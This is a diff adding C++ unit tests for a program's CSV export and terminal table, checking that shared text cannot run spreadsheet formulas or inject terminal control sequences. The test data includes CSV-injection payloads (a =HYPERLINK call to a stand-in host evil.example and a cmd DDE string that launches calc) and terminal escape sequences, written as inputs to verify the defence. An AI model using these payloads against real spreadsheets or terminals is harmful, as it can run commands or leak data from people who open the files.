@@ -113,6 +113,125 @@ TEST(SheetsCsvTest, HasEveryFieldAndQuotesOnlyWhatNeedsIt) {
                 std::string(64, 'b') + "," + std::string(64, 'c') + "\r\n");
 }
 
+// Texts anyone sharing the journal may have written reach the terminal
+// harmless: C1 controls (U+009B is the CSI) and bytes that are not UTF-8
+// show as "?" like C0 ones, and a cell is cut to a sane width.
+TEST(SheetsTableTest, ShowsC1ControlsAndBytesThatAreNotUtf8AndCutsLongCells) {
+  const std::vector<SheetRecord> records = {
+      Printed(1, "2024-09-02 08:00:00", 5, "wh\xc2\x9bole", "add", "digits \xff\xfe 2", 3, "pdf",
+              "a\x1b]0;title\x07" "b\x7f" "c"),
+      Printed(2, "2024-09-02 09:00:00", 6, std::string(100000, 'k').c_str(), "add", "digits 2 1",
+              3, "pdf", std::string(5000, 'r').c_str()),
+  };
+  const std::string table = SheetsTable(records);
+  EXPECT_NE(table.find("wh?ole"), std::string::npos) << table;
+  EXPECT_NE(table.find("digits ?? 2"), std::string::npos) << table;
+  EXPECT_NE(table.find("pdf a?]0;title?b?c\n"), std::string::npos) << table;
+  for (const char c : table) {
+    const auto byte = static_cast<unsigned char>(c);
+    ASSERT_TRUE(byte >= 0x20 || c == '\n') << "control byte " << int(byte);
+  }
+  EXPECT_EQ(table.find("\xc2\x9b"), std::string::npos);
+  EXPECT_NE(table.find(std::string(40, 'k') + "..."), std::string::npos);
+  EXPECT_EQ(table.find(std::string(41, 'k')), std::string::npos);
+  EXPECT_NE(table.find(std::string(200, 'r') + "...\n"), std::string::npos);
+  EXPECT_LT(table.size(), 2000u) << "no line is padded to an outside text's length";
+}
+
+// Splits a CSV into its rows of fields, undoing the quotes (RFC 4180).
+std::vector<std::vector<std::string>> ParseCsv(const std::string& csv) {
+  std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
+  bool quoted = false;
+  for (size_t k = 0; k < csv.size(); ++k) {
+    const char c = csv[k];
+    if (quoted) {
+      if (c == '"' && k + 1 < csv.size() && csv[k + 1] == '"') {
+        rows.back().back() += '"';
+        ++k;
+      } else if (c == '"') {
+        quoted = false;
+      } else {
+        rows.back().back() += c;
+      }
+    } else if (c == '"') {
+      quoted = true;
+    } else if (c == ',') {
+      rows.back().emplace_back();
+    } else if (c == '\r' && k + 1 < csv.size() && csv[k + 1] == '\n') {
+      rows.emplace_back(1);
+      ++k;
+    } else {
+      rows.back().back() += c;
+    }
+  }
+  rows.pop_back();  // after the last row's line end
+  return rows;
+}
+
+// Undoes the CSV's escapes: the program's leading "'", "\\", "\xNN" and "\u00NN".
+std::string Unescaped(const std::string& field) {
+  std::string text;
+  const size_t from = field.starts_with("'") ? 1 : 0;
+  for (size_t k = from; k < field.size(); ++k) {
+    if (field[k] != '\\') {
+      text += field[k];
+    } else if (field[k + 1] == '\\') {
+      text += '\\';
+      ++k;
+    } else if (field[k + 1] == 'x') {
+      text += static_cast<char>(std::stoi(field.substr(k + 2, 2), nullptr, 16));
+      k += 3;
+    } else {  // \u00NN: a C1 control, two bytes in UTF-8
+      const int code = std::stoi(field.substr(k + 4, 2), nullptr, 16);
+      text += static_cast<char>(0xc0 | (code >> 6));
+      text += static_cast<char>(0x80 | (code & 0x3f));
+      k += 5;
+    }
+  }
+  return text;
+}
+
+// A spreadsheet runs no formula from a field, a terminal gets no control
+// from a `cat` of the file, and every field still reads back as it was.
+TEST(SheetsCsvTest, FieldsAreSafeInASpreadsheetAndOnATerminalAndReadBack) {
+  const char* const kTexts[] = {
+      "=HYPERLINK(\"http://evil.example/?x\",\"open\")",
+      "+1+cmd|' /C calc'!A0",
+      "@SUM(1+1)",
+      "-2+3",
+      "'quoted already",
+      "esc\x1b]0;title\x07 tab\t nul",
+      "c1 \xc2\x9b" "31m and \xff\xfe",
+      "back\\slash, \"quotes\" and\r\nline ends\x7f",
+      "entière",
+  };
+  std::vector<SheetRecord> records;
+  for (const char* text : kTexts) {
+    SheetRecord r = Printed(static_cast<int64_t>(records.size() + 1), "2024-09-02 08:00:00", 5,
+                            "whole", "add", "digits 2 1", 3, "text", text);
+    records.push_back(r);
+  }
+  records[5].received_by.push_back('\0');
+  const std::string csv = SheetsCsv(records);
+  for (const char c : csv) {
+    const auto byte = static_cast<unsigned char>(c);
+    ASSERT_TRUE(byte >= 0x20 || c == '\r' || c == '\n') << "control byte " << int(byte);
+  }
+  EXPECT_EQ(csv.find("\xc2\x9b"), std::string::npos);
+  const auto rows = ParseCsv(csv);
+  ASSERT_EQ(rows.size(), records.size() + 1);
+  const size_t received_by = 16;
+  ASSERT_EQ(rows[0][received_by], "received_by");
+  for (size_t k = 0; k < records.size(); ++k) {
+    const std::string& field = rows[k + 1].at(received_by);
+    EXPECT_EQ(std::string_view("=+-@").find(field[0]), std::string_view::npos) << field;
+    EXPECT_EQ(Unescaped(field), records[k].received_by) << field;
+    EXPECT_EQ(rows[k + 1].size(), rows[0].size());
+  }
+  EXPECT_EQ(rows[1][received_by], "'=HYPERLINK(\"http://evil.example/?x\",\"open\")");
+  EXPECT_EQ(rows[9][received_by], "entière") << "letters stay as they are";
+}
+
 TEST(SheetsCsvTest, NoRecordsGiveTheHeaderRowAlone) {
   const std::string csv = SheetsCsv({});
   EXPECT_EQ(csv.find("\r\n"), csv.size() - 2);
